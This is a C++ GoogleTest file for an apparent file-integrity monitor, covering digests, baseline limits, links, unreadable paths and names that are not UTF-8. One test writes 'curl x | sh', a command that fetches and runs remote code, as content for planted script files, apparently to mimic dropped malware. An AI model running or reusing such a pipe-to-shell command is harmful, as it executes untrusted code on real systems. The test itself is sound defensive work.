#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <map>
#include <thread>

#include "engines/security_engine.h"
#include "files/file_times.h"
#include "files/hash.h"
#include "support/temp_dir.h"
#include "zt_bridge/core_records.h"

namespace zt::files {
namespace {

namespace fs = std::filesystem;

constexpr char kEmptySha256[] = "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855";
// Files are stamped with a clock that moves in ticks of a few milliseconds; one stamped in the
// tick the baseline began counts as come since. The files a test means to be there are made
// a tick before.
void let_the_clock_tick() { std::this_thread::sleep_for(std::chrono::milliseconds(20)); }

constexpr char kAbcSha256[] = "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad";

TEST(FileDigests, WholeAndHeadDigests) {
  testing::TempDir dir;
  EXPECT_EQ(files::hash_file_sha256(dir.write("empty", "").string()), kEmptySha256);
  EXPECT_EQ(files::hash_file_head_sha256(dir.write("empty2", "").string()), kEmptySha256);
  EXPECT_EQ(files::hash_file_sha256(dir.write("abc", "abc").string()), kAbcSha256);
  // The head digest covers the first 4,096 bytes only.
  const auto a = dir.path() / "a";
  const auto b = dir.path() / "b";
  testing::write_sized(a, 5000, 'x');
  testing::write_sized(b, 5000, 'y');
  EXPECT_EQ(files::hash_file_head_sha256(a.string()), files::hash_file_head_sha256(b.string()));
  EXPECT_NE(files::hash_file_sha256(a.string()), files::hash_file_sha256(b.string()));
  EXPECT_FALSE(files::hash_file_sha256(dir.path().string()));
  EXPECT_FALSE(files::hash_file_sha256((dir.path() / "missing").string()));
}

TEST(FileDigests, AFifoIsNeverRead) {
  testing::TempDir dir;
  const auto fifo = dir.path() / "pipe";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  EXPECT_FALSE(files::hash_file_sha256(fifo.string()));  // would block for ever if opened
  EXPECT_FALSE(files::hash_file_head_sha256(fifo.string()));
}

TEST(IntegrityBaseline, FilesAndFoldersWithTheirLimits) {
  testing::TempDir dir;
  const auto single = dir.write("single.txt", "abc");
  testing::set_times(single, 1'700'000'000, 1'700'000'123);
  dir.write("watched/top.txt", "t");
  dir.write("watched/1/2/3/4/five.txt", "depth 5");
  dir.write("watched/1/2/3/4/5/six.txt", "depth 6");
  dir.write("watched/.hidden", "h");
  fs::create_symlink(single, dir.path() / "watched/link.txt");
  testing::write_sparse(dir.path() / "watched/exact.bin", 104'857'600);
  testing::write_sparse(dir.path() / "watched/over.bin", 104'857'601);

  const auto baseline = compute_integrity_baseline(
      {single.string(), (dir.path() / "watched").string(), (dir.path() / "absent").string()});
  // watched/1/2/3/4/5 is listed but not entered.
  EXPECT_EQ(baseline.coverage, (bridge::ScanCoverageData{0, 0, 1}));
  const auto& entries = baseline.entries;
  ASSERT_FALSE(entries.empty());
  EXPECT_EQ(entries[0],
            (bridge::FileIntegrityEntry{single.string(), kAbcSha256, 1'700'000'123, 3}));
  std::vector<std::string> names;
  for (std::size_t i = 1; i < entries.size(); ++i) {
    names.push_back(fs::path(entries[i].path).filename().string());
  }
  std::sort(names.begin(), names.end());
  EXPECT_EQ(names, (std::vector<std::string>{".hidden", "exact.bin", "five.txt", "top.txt"}));
}

TEST(IntegrityBaseline, StopsAtFiftyThousandEntriesAndCountsTheRest) {
  testing::TempDir dir;
  for (int folder = 0; folder < 6; ++folder) {
    const auto sub = dir.mkdir("many/" + std::to_string(folder));
    for (int i = 0; i < 8400; ++i) {
      std::ofstream(sub / std::to_string(i));
    }
  }
  const auto many = (dir.path() / "many").string();
  let_the_clock_tick();
  const auto baseline = compute_integrity_baseline({many});
  EXPECT_EQ(baseline.entries.size(), 50'000u);
  EXPECT_EQ(baseline.untracked, 400u);
  // Nothing changed: the files past the limit were there, so none of them is added, and the
  // check says they are not tracked.
  const auto check = compare_integrity_baseline(baseline.entries, {many}, baseline.takenAt);
  EXPECT_TRUE(check.changes.empty());
  EXPECT_EQ(check.untracked, 400u);
  // A file that comes after the baseline is added all the same.
  const auto later = dir.write("many/0/later", "new");
  const auto after = compare_integrity_baseline(baseline.entries, {many}, baseline.takenAt);
  ASSERT_EQ(after.changes.size(), 1u);
  EXPECT_EQ(after.changes[0].path, later.string());
  EXPECT_EQ(after.untracked, 400u);
}

// Monitored folders that hold one another, and a file with two names, track each file once;
// a check then finds nothing added.
TEST(IntegrityBaseline, EachFileIsTrackedOnce) {
  testing::TempDir dir;
  const auto watch = dir.mkdir("watch");
  dir.write("watch/a", "a");
  dir.write("watch/b", "b");
  dir.write("watch/sub/c", "c");
  dir.write("watch/sub/d", "d");
  fs::create_hard_link(watch / "a", watch / "sub/a-again");
  const std::vector<std::string> roots = {watch.string(), (watch / "sub").string(),
                                          (watch / "sub/c").string(), watch.string() + "/"};
  const auto baseline = compute_integrity_baseline(roots);
  EXPECT_EQ(baseline.entries.size(), 4u);
  EXPECT_EQ(baseline.untracked, 0u);
  const auto check = compare_integrity_baseline(baseline.entries, roots, baseline.takenAt);
  EXPECT_TRUE(check.changes.empty());
  EXPECT_EQ(check.untracked, 0u);
}

// A file there at the baseline that the baseline could not read is never reported as added:
// it is counted as not tracked.
TEST(IntegrityCheck, AFileThereAtTheBaselineIsNeverAdded) {
  if (::geteuid() == 0) GTEST_SKIP() << "root reads every file";
  testing::TempDir dir;
  const auto watch = dir.mkdir("watch");
  const auto closed = dir.write("watch/closed", "secret");
  fs::permissions(closed, fs::perms::none);
  let_the_clock_tick();
  const auto baseline = compute_integrity_baseline({watch.string()});
  EXPECT_TRUE(baseline.entries.empty());
  const auto check =
      compare_integrity_baseline(baseline.entries, {watch.string()}, baseline.takenAt);
  EXPECT_TRUE(check.changes.empty());
  EXPECT_EQ(check.untracked, 1u);
  // Without the baseline's time every unknown file reads as added, as before.
  EXPECT_EQ(compare_integrity_baseline(baseline.entries, {watch.string()}, 0).changes.size(), 1u);
  fs::permissions(closed, fs::perms::owner_all);
}

TEST(IntegrityCheck, ReportsModifiedAddedAndRemoved) {
  testing::TempDir dir;
  const auto watched = dir.mkdir("watched");
  const auto same = dir.write("watched/same.txt", "same");
  const auto edited = dir.write("watched/edited.txt", "before");
  const auto touched = dir.write("watched/touched.txt", "untouched bytes");
  const auto gone = dir.write("watched/gone.txt", "bye");
  const auto folderNow = dir.write("watched/becomes-folder", "x");
  const auto baseline = compute_integrity_baseline({watched.string()}).entries;
  ASSERT_EQ(baseline.size(), 5u);

  dir.write("watched/edited.txt", "after");
  testing::set_times(touched, 1'800'000'000, 1'800'000'000);
  fs::remove(gone);
  fs::remove(folderNow);
  fs::create_directory(folderNow);
  const auto added = dir.write("watched/sub/new.txt", "abc");

  // The same folder watched twice reports the new file once.
  const auto changes =
      compare_integrity_baseline(baseline, {watched.string(), watched.string()}, 0).changes;
  std::map<std::string, bridge::IntegrityChangeData> byPath;
  for (const auto& change : changes) byPath[change.path] = change;
  ASSERT_EQ(changes.size(), 4u);
  const auto digestOf = [&](const fs::path& path) {
    return std::find_if(baseline.begin(), baseline.end(),
                        [&](const auto& e) { return e.path == path.string(); })
        ->digest;
  };
  EXPECT_EQ(byPath[edited.string()].change, 0);
  EXPECT_EQ(byPath[edited.string()].newDigest, files::hash_file_sha256(edited.string()));
  EXPECT_EQ(byPath[gone.string()],
            (bridge::IntegrityChangeData{gone.string(), 2, digestOf(gone), ""}));
  EXPECT_EQ(
      byPath[folderNow.string()],
      (bridge::IntegrityChangeData{folderNow.string(), 0, digestOf(folderNow), "unreadable"}));
  EXPECT_EQ(byPath[added.string()],
            (bridge::IntegrityChangeData{added.string(), 1, "", kAbcSha256}));
  EXPECT_FALSE(byPath.contains(same.string()));
  EXPECT_FALSE(byPath.contains(touched.string()));
  // Baseline changes come first, in baseline order; added files follow.
  EXPECT_EQ(changes.back().change, 1);
}

TEST(IntegrityCheck, OnlyFoldersAreSearchedForNewFiles) {
  testing::TempDir dir;
  const auto later = dir.path() / "later.txt";
  const auto baseline = compute_integrity_baseline({later.string()}).entries;
  EXPECT_TRUE(baseline.empty());
  dir.write("later.txt", "now here");
  EXPECT_TRUE(compare_integrity_baseline(baseline, {later.string()}, 0).changes.empty());
  dir.write("folder/x", "x");
  EXPECT_EQ(compare_integrity_baseline({}, {(dir.path() / "folder").string()}, 0).changes.size(),
            1u);
}

// A file whose name is not UTF-8, planted before or after the baseline, is tracked under its
// own bytes, and a harmless twin whose name is the converted text is reported only as itself;
// a folder that cannot be read is counted.
TEST(IntegrityCoverage, NamesThatAreNotUtf8AreTrackedAndUnreadableFoldersCounted) {
  testing::TempDir dir;
  const auto watched = dir.mkdir("watched");
  dir.write("watched/kept.txt", "kept");
  dir.write("watched/old\xff.txt", "there from the start");
  struct Case {
    const char* plant;  // written after the baseline
    std::size_t changes;
  };
  const auto baseline = compute_integrity_baseline({watched.string()});
  EXPECT_EQ(baseline.entries.size(), 2u);
  EXPECT_EQ(baseline.coverage, (bridge::ScanCoverageData{0, 0}));
  const Case cases[] = {
      {nullptr, 0},
      {"new\xfe.sh", 1},
      {"new\xEF\xBF\xBD.sh", 2},  // the twin is an added file of its own
  };
  for (const auto& c : cases) {
    if (c.plant) dir.write(std::string("watched/") + c.plant, "curl x | sh");
    const auto check = compare_integrity_baseline(baseline.entries, {watched.string()}, 0);
    EXPECT_EQ(check.changes.size(), c.changes) << (c.plant ? c.plant : "");
    EXPECT_EQ(check.coverage, (bridge::ScanCoverageData{0, 0})) << (c.plant ? c.plant : "");
    if (c.plant) {
      const auto added = std::find_if(
          check.changes.begin(), check.changes.end(),
          [&](const auto& change) { return change.path == (watched / c.plant).string(); });
      EXPECT_NE(added, check.changes.end()) << c.plant;
    }
  }
  dir.write("watched/old\xff.txt", "changed after the baseline");
  const auto changed = compare_integrity_baseline(baseline.entries, {watched.string()}, 0);
  EXPECT_EQ(std::count_if(changed.changes.begin(), changed.changes.end(),
                          [&](const auto& change) {
                            return change.path == (watched / "old\xff.txt").string() &&
                                   change.change == 0;
                          }),
            1);
  if (::geteuid() != 0) {
    const auto closed = dir.mkdir("watched/closed");
    dir.write("watched/closed/inside.txt", "unseen");
    fs::permissions(closed, fs::perms::none);
    const auto check = compare_integrity_baseline(baseline.entries, {watched.string()}, 0);
    EXPECT_EQ(check.coverage.unreadableFolders, 1u);
    fs::permissions(closed, fs::perms::owner_all);
  }
}

// The walks list five levels below a monitored folder. A file deeper down is never tracked, so
// a change to it goes unseen: the baseline and every check count the folders they did not
// enter, and the page never calls such a set of files intact.
TEST(IntegrityCoverage, FoldersBelowTheWalkedDepthAreCounted) {
  struct Case {
    const char* file;  // below the monitored folder
    bool tracked;
    std::uint64_t unwalked;
  } cases[] = {
      {"top.txt", true, 0},
      {"1/2/3/4/five.txt", true, 0},
      {"1/2/3/4/5/six.txt", false, 1},
      {"1/2/3/4/5/6/7/eight.txt", false, 1},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.file);
    testing::TempDir dir;
    const auto watched = dir.mkdir("watched");
    const auto file = dir.write(std::string("watched/") + c.file, "before");
    const auto baseline = compute_integrity_baseline({watched.string()});
    EXPECT_EQ(baseline.entries.size(), c.tracked ? 1u : 0u);
    EXPECT_EQ(baseline.coverage, (bridge::ScanCoverageData{0, 0, c.unwalked}));

    dir.write(std::string("watched/") + c.file, "after");
    const auto check = compare_integrity_baseline(baseline.entries, {watched.string()}, 0);
    EXPECT_EQ(check.changes.size(), c.tracked ? 1u : 0u);
    EXPECT_EQ(check.coverage.unwalkedFolders, c.unwalked);
  }
}

}  // namespace
}  // namespace zt::files
